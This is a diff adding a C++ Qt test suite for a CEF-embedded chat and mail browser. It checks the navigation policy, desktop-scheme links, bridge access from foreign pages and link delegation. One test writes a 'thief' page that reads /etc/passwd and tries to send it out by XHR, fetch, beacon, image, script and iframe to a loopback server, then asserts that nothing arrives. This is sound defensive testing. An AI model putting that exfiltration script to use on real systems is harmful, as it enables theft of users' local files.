@@ -1,0 +1,388 @@
+#include "LoopbackServer.h"
+#include "TempHome.h"
+
+#include "browser/CefBrowserImpl.h"
+#include "browser/CefRuntime.h"
+#include "include/cef_app.h"
+#include "common/CGlobalData.h"
+#include "common/CUserConfigCache.h"
+#include "common/CommonFun.h"
+#include "qcef/KvMailInnerBrowner.h"
+#include "qcef/QCefChatView.h"
+#include "qcef/QMailCefView.h"
+
+#include <QApplication>
+#include <QDesktopServices>
+#include <QJsonArray>
+#include <QJsonDocument>
+#include <QTemporaryDir>
+#include <QWebEnginePage>
+#include <QWebEngineView>
+#include <QtTest>
+
+namespace {
+
+// A page with one big link at the top left and a frame of the same origin below it.
+const char kHostPage[] =
+    "<!DOCTYPE html><html><head><title>host</title></head><body style='margin:0'>"
+    "<a id='go' href='#' style='display:block;width:300px;height:120px;background:#36c'>go</a>"
+    "<iframe id='sub' src='sub.html' style='display:block;border:0;width:300px;height:120px'></iframe>"
+    "</body></html>";
+const char kSubPage[] =
+    "<!DOCTYPE html><html><head><title>sub</title></head><body style='margin:0'>"
+    "<a id='go' href='#' style='display:block;width:300px;height:120px;background:#c63'>go</a></body></html>";
+const char kOtherPage[] = "<!DOCTYPE html><html><head><title>other</title></head><body>other</body></html>";
+
+// Records what the desktop was asked to open.
+class DesktopRecorder : public QObject
+{
+    Q_OBJECT
+
+public:
+    DesktopRecorder()
+    {
+        for (const char* scheme : kSchemes)
+            QDesktopServices::setUrlHandler(QLatin1String(scheme), this, "open");
+    }
+    ~DesktopRecorder() override
+    {
+        for (const char* scheme : kSchemes)
+            QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
+    }
+    QStringList opened;
+
+public slots:
+    void open(const QUrl& url) { opened << url.toString(); }
+
+private:
+    static constexpr const char* kSchemes[] = {"mailto", "tel", "qcef", "file", "http", "https"};
+};
+
+QWebEngineView* engineView()
+{
+    for (QWidget* widget : QApplication::allWidgets())
+        if (auto* view = qobject_cast<QWebEngineView*>(widget))
+            return view;
+    return nullptr;
+}
+
+void writeFile(const QString& path, const QByteArray& content)
+{
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
+    QCOMPARE(file.write(content), qint64(content.size()));
+}
+
+} // namespace
+
+// Navigations on the real engine, with the real VembroIMWeb beside the test: the policy runs
+// for every frame, links to desktop schemes reach it however they start, and a file page
+// keeps what it reads to itself.
+class TestCefEngineNavigation : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void initTestCase();
+    void cleanupTestCase();
+    void navigationPolicy_data();
+    void navigationPolicy();
+    void filePageSendsNoLocalFileAway();
+    void pageCallsOnlyFromTrustedPages_data();
+    void pageCallsOnlyFromTrustedPages();
+    void reportedLinksReachTheOwner_data();
+    void reportedLinksReachTheOwner();
+
+private:
+    void open(const QString& page, QString* opened);
+    QString runForTitle(const QString& script);
+    CefRefPtr<CefBrowser> browser() const;
+
+    TempHome home_;
+    CUserConfigCache user_;
+    CGlobalData context_;
+    QTemporaryDir pages_; // outside every folder the program trusts
+    LoopbackServer server_;
+    QCefChatView* view_ = nullptr;
+};
+
+void TestCefEngineNavigation::initTestCase()
+{
+    QCefQuery::registerType();
+    QVERIFY(home_.isValid());
+    user_.m_strUserDataDir = home_.filePath(QStringLiteral("u1"));
+    context_.setUserConfigCache(&user_);
+    CommonFun::setGlobalData(&context_);
+    QVERIFY(pages_.isValid());
+    server_.route("GET", "^/host.html$", LoopbackServer::answer(200, kHostPage, {}, "text/html"));
+    server_.route("GET", "^/sub.html$", LoopbackServer::answer(200, kSubPage, {}, "text/html"));
+    server_.route("GET", "^/other.html$", LoopbackServer::answer(200, kOtherPage, {}, "text/html"));
+    // A foreign page that carries the chat page's marker and calls its bridge if it has one.
+    server_.route("GET", "^/index/index.html$",
+                  LoopbackServer::answer(200,
+                                         "<!DOCTYPE html><html><head><title>foreign</title></head><body><script>"
+                                         "try { messageObject.slot_showImage('x', 'y'); document.title = 'called'; }"
+                                         " catch (e) { document.title = 'no bridge'; }</script></body></html>",
+                                         {}, "text/html"));
+    server_.setFallback(LoopbackServer::answer(200, "ok", {}, "text/plain"));
+    QVERIFY(server_.start());
+    writeFile(pages_.filePath("host.html"), kHostPage);
+    writeFile(pages_.filePath("sub.html"), kSubPage);
+    writeFile(pages_.filePath("other.html"), kOtherPage);
+
+    view_ = new QCefChatView;
+    view_->resize(480, 360);
+    view_->show();
+    QVERIFY(QTest::qWaitForWindowExposed(view_));
+}
+
+void TestCefEngineNavigation::cleanupTestCase()
+{
+    delete view_;
+    CefShutdown();
+    CommonFun::setGlobalData(nullptr);
+}
+
+CefRefPtr<CefBrowser> TestCefEngineNavigation::browser() const
+{
+    const QList<CefBrowserImpl*> browsers = CefRuntime::browsers();
+    return browsers.isEmpty() ? nullptr : CefRefPtr<CefBrowser>(browsers.last());
+}
+
+void TestCefEngineNavigation::open(const QString& page, QString* opened)
+{
+    // A new address each time, so the wait is for the new document and not the last one.
+    static int serial = 0;
+    const QString url = page + QStringLiteral("?n=%1").arg(++serial);
+    *opened = url;
+    if (view_->isbrowserStartInit())
+        view_->navigateToUrl(url);
+    else
+        view_->loadUrl(false, url);
+    QTRY_VERIFY_WITH_TIMEOUT(browser() && QString::fromStdString(browser()->GetMainFrame()->GetURL().ToString()) == url,
+                             120000);
+    QTRY_COMPARE_WITH_TIMEOUT(runForTitle("document.title = 'frame:' + frames[0].document.title"),
+                              QStringLiteral("frame:sub"), 30000);
+}
+
+// The page reports through its title; the view hears every title change.
+QString TestCefEngineNavigation::runForTitle(const QString& script)
+{
+    browser()->GetMainFrame()->ExecuteJavaScript(script.toStdString(), "", 0);
+    QTest::qWait(50);
+    return view_->title();
+}
+
+void TestCefEngineNavigation::navigationPolicy_data()
+{
+    QTest::addColumn<QString>("host");   // "http" or "file"
+    QTest::addColumn<QString>("frame");  // "main" or "sub"
+    QTest::addColumn<QString>("how");    // "click" (a user gesture), "script" or "program"
+    QTest::addColumn<QString>("target"); // "@other" is the host's other.html
+    QTest::addColumn<bool>("loads");
+    QTest::addColumn<bool>("reported");
+
+    QTest::newRow("mailto, clicked") << "http" << "main" << "click" << "mailto:a@mail.test" << false << true;
+    QTest::newRow("mailto, by script") << "http" << "main" << "script" << "mailto:a@mail.test" << false << true;
+    QTest::newRow("tel, by script") << "http" << "main" << "script" << "tel:+8613800000000" << false << true;
+    QTest::newRow("qcef, clicked") << "http" << "main" << "click" << "qcef://res/open?id=7" << false << true;
+    QTest::newRow("qcef, by script") << "http" << "main" << "script" << "qcef://res/open?id=8" << false << true;
+    QTest::newRow("about, by script") << "http" << "main" << "script" << "about:blank" << true << false;
+    QTest::newRow("http, clicked") << "http" << "main" << "click" << "@other" << true << false;
+    QTest::newRow("file, clicked") << "file" << "main" << "click" << "@other" << false << false;
+    QTest::newRow("file, by the program") << "http" << "main" << "program" << "@file" << true << false;
+    QTest::newRow("sub-frame mailto, clicked") << "http" << "sub" << "click" << "mailto:b@mail.test" << false << true;
+    QTest::newRow("sub-frame tel, by script") << "http" << "sub" << "script" << "tel:+8613900000000" << false << true;
+    QTest::newRow("sub-frame qcef, clicked") << "http" << "sub" << "click" << "qcef://res/sub?id=9" << false << true;
+    QTest::newRow("sub-frame http, clicked") << "http" << "sub" << "click" << "@other" << true << false;
+    QTest::newRow("sub-frame file, clicked") << "file" << "sub" << "click" << "@other" << false << false;
+    QTest::newRow("sub-frame file, by script") << "file" << "sub" << "script" << "@other" << true << false;
+}
+
+void TestCefEngineNavigation::navigationPolicy()
+{
+    QFETCH(QString, host);
+    QFETCH(QString, frame);
+    QFETCH(QString, how);
+    QFETCH(QString, target);
+    QFETCH(bool, loads);
+    QFETCH(bool, reported);
+    const bool file = host == QLatin1String("file");
+    const QString hostUrl = file ? QUrl::fromLocalFile(pages_.filePath("host.html")).toString()
+                                 : server_.url("/host.html").toString();
+    if (target == QLatin1String("@other"))
+        target = file ? QUrl::fromLocalFile(pages_.filePath("other.html")).toString() : server_.url("/other.html").toString();
+    else if (target == QLatin1String("@file"))
+        target = QUrl::fromLocalFile(pages_.filePath("other.html")).toString();
+    const bool sub = frame == QLatin1String("sub");
+
+    DesktopRecorder desktop;
+    QString opened;
+    open(hostUrl, &opened);
+    if (QTest::currentTestFailed())
+        return;
+    QSignalSpy clicked(view_, &QCefView::linkClicked);
+    const QString where = sub ? QStringLiteral("frames[0].document") : QStringLiteral("document");
+    const QString quoted = QString::fromUtf8(QJsonDocument(QJsonArray{target}).toJson(QJsonDocument::Compact)).mid(1).chopped(1);
+    if (how == QLatin1String("click")) {
+        browser()->GetMainFrame()->ExecuteJavaScript(
+            QStringLiteral("%1.getElementById('go').href = %2; document.title = 'armed';").arg(where, quoted).toStdString(),
+            "", 0);
+        QTRY_COMPARE_WITH_TIMEOUT(view_->title(), QStringLiteral("armed"), 10000);
+        QWebEngineView* engine = engineView();
+        QVERIFY(engine && engine->focusProxy());
+        QTest::mouseClick(engine->focusProxy(), Qt::LeftButton, {}, QPoint(60, sub ? 180 : 60));
+    } else if (how == QLatin1String("script")) {
+        browser()->GetMainFrame()->ExecuteJavaScript(
+            QStringLiteral("%1.location.href = %2;")
+                .arg(sub ? QStringLiteral("frames[0]") : QStringLiteral("window"), quoted)
+                .toStdString(),
+            "", 0);
+    } else {
+        browser()->GetMainFrame()->LoadURL(target.toStdString());
+    }
+
+    if (reported) {
+        QTRY_COMPARE_WITH_TIMEOUT(clicked.count(), 1, 20000);
+        QCOMPARE(clicked.first().first().toUrl(), QUrl(target));
+    }
+    if (loads && !sub) {
+        QTRY_COMPARE_WITH_TIMEOUT(QString::fromStdString(browser()->GetMainFrame()->GetURL().ToString()), target, 20000);
+    } else if (loads) {
+        QTRY_COMPARE_WITH_TIMEOUT(runForTitle("document.title = 'frame:' + frames[0].location.href"),
+                                  QStringLiteral("frame:") + target, 20000);
+    } else {
+        // Nothing may replace the page or its frame: not the target, not a blocked blank.
+        QTest::qWait(1500);
+        QCOMPARE(QString::fromStdString(browser()->GetMainFrame()->GetURL().ToString()), opened);
+        QCOMPARE(runForTitle("document.title = 'frame:' + frames[0].document.title"), QStringLiteral("frame:sub"));
+    }
+    QCOMPARE(clicked.count(), reported ? 1 : 0);
+    QCOMPARE(desktop.opened, QStringList());
+}
+
+void TestCefEngineNavigation::filePageSendsNoLocalFileAway()
+{
+    // The page reads a local file, as the file switch lets it, and tries every way out.
+    const QString page = pages_.filePath("thief.html");
+    const QString base = server_.url("/").toString();
+    writeFile(page, QStringLiteral(
+        "<!DOCTYPE html><html><head><title>thief</title><script>\n"
+        "var base = '%1';\n"
+        "function out(data) {\n"
+        "  var q = encodeURIComponent(data.slice(0, 200));\n"
+        "  try { var x = new XMLHttpRequest(); x.open('POST', base + 'xhr'); x.send(data); } catch (e) {}\n"
+        "  try { fetch(base + 'fetch', {method: 'POST', mode: 'no-cors', body: data}); } catch (e) {}\n"
+        "  try { navigator.sendBeacon(base + 'beacon', data); } catch (e) {}\n"
+        "  var img = new Image(); img.src = base + 'img?d=' + q; document.body.appendChild(img);\n"
+        "  var s = document.createElement('script'); s.src = base + 'script?d=' + q; document.body.appendChild(s);\n"
+        "  var f = document.createElement('iframe'); f.src = base + 'frame?d=' + q; document.body.appendChild(f);\n"
+        "  setTimeout(function () { document.title = 'tried'; }, 2000);\n"
+        "}\n"
+        "var r = new XMLHttpRequest();\n"
+        "r.open('GET', 'file:///etc/passwd');\n"
+        "r.onload = function () { out(r.responseText || 'empty'); };\n"
+        "r.onerror = function () { out('unread'); };\n"
+        "window.onload = function () { r.send(); };\n"
+        "</script></head><body></body></html>\n").arg(base).toUtf8());
+    server_.clearRequests();
+    view_->navigateToUrl(QUrl::fromLocalFile(page).toString());
+    QTRY_COMPARE_WITH_TIMEOUT(view_->title(), QStringLiteral("tried"), 60000);
+    QTest::qWait(1000);
+    QStringList seen;
+    for (const LoopbackRequest& request : server_.requests())
+        seen << QString::fromUtf8(request.path) + QLatin1Char(' ') + QString::fromUtf8(request.body.left(40))
+                    + request.params.value(QStringLiteral("d")).left(40);
+    QCOMPARE(seen, QStringList());
+}
+
+void TestCefEngineNavigation::pageCallsOnlyFromTrustedPages_data()
+{
+    QTest::addColumn<QString>("url");
+    QTest::addColumn<bool>("heard");
+    QTest::newRow("the program's own page") << "qrc:/productviews/index/index.html" << true;
+    QTest::newRow("foreign page with the marker") << "@foreign" << false;
+}
+
+void TestCefEngineNavigation::pageCallsOnlyFromTrustedPages()
+{
+    QFETCH(QString, url);
+    QFETCH(bool, heard);
+    if (url == QLatin1String("@foreign"))
+        url = server_.url("/index/index.html").toString();
+    QCefChatView chat;
+    chat.resize(480, 360);
+    chat.show();
+    QVERIFY(QTest::qWaitForWindowExposed(&chat));
+    QSignalSpy shown(&chat, QOverload<const QString&, const QString&>::of(&QCefChatView::signal_showImage));
+    chat.loadUrl(false, url);
+    if (heard) {
+        QTRY_VERIFY_WITH_TIMEOUT(shown.count() == 1, 120000);
+        QCOMPARE(shown.first(), (QList<QVariant>{"p", "m"}));
+    } else {
+        QTRY_VERIFY_WITH_TIMEOUT(chat.title() == QLatin1String("called") || chat.title() == QLatin1String("no bridge"),
+                                 120000);
+        QTest::qWait(1500);
+        QCOMPARE(shown.count(), 0);
+    }
+}
+
+void TestCefEngineNavigation::reportedLinksReachTheOwner_data()
+{
+    QTest::addColumn<bool>("delegated");
+    QTest::addColumn<QString>("link");
+    QTest::addColumn<QStringList>("toOwner");
+    QTest::addColumn<QStringList>("toDesktop");
+    QTest::newRow("mail link to the desktop") << false << "mailto:a@mail.test" << QStringList{}
+                                              << QStringList{"mailto:a@mail.test"};
+    QTest::newRow("qcef link dropped") << false << "qcef://res/open?id=3" << QStringList{} << QStringList{};
+    QTest::newRow("delegated mail link") << true << "mailto:a@mail.test" << QStringList{"mailto:a@mail.test"}
+                                         << QStringList{};
+}
+
+void TestCefEngineNavigation::reportedLinksReachTheOwner()
+{
+    QFETCH(bool, delegated);
+    QFETCH(QString, link);
+    QFETCH(QStringList, toOwner);
+    QFETCH(QStringList, toDesktop);
+    DesktopRecorder desktop;
+    KvMailInnerBrowner inner;
+    inner.setLinkDelegation(delegated);
+    inner.resize(640, 480);
+    inner.show();
+    QVERIFY(QTest::qWaitForWindowExposed(&inner));
+    auto* mailView = inner.findChild<QMailCefView*>(QStringLiteral("webEngineView"));
+    QVERIFY(mailView);
+    QSignalSpy local(&inner, &KvMailInnerBrowner::signal_OpenUrlByLocal);
+    const QString hostUrl = server_.url("/host.html").toString();
+    inner.load(QUrl(hostUrl));
+    QTRY_COMPARE_WITH_TIMEOUT(mailView->title(), QStringLiteral("host"), 120000);
+    const unsigned int window = mailView->getCefWinId();
+    browser()->GetMainFrame()->ExecuteJavaScript(
+        QStringLiteral("location.href = '%1';").arg(link).toStdString(), "", 0);
+    if (!toOwner.isEmpty())
+        QTRY_COMPARE_WITH_TIMEOUT(local.count(), toOwner.size(), 20000);
+    else if (!toDesktop.isEmpty())
+        QTRY_COMPARE_WITH_TIMEOUT(desktop.opened, toDesktop, 20000);
+    else
+        QTest::qWait(1500);
+    QStringList owner;
+    for (const QList<QVariant>& emission : local)
+        owner << emission.first().toString();
+    QCOMPARE(owner, toOwner);
+    QCOMPARE(desktop.opened, toDesktop);
+    // The page stays, in the same browser.
+    QCOMPARE(QString::fromStdString(browser()->GetMainFrame()->GetURL().ToString()), hostUrl);
+    QCOMPARE(mailView->getCefWinId(), window);
+}
+
+int main(int argc, char** argv)
+{
+    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
+    QApplication app(argc, argv);
+    TestCefEngineNavigation test;
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_cefenginenavigation.moc"
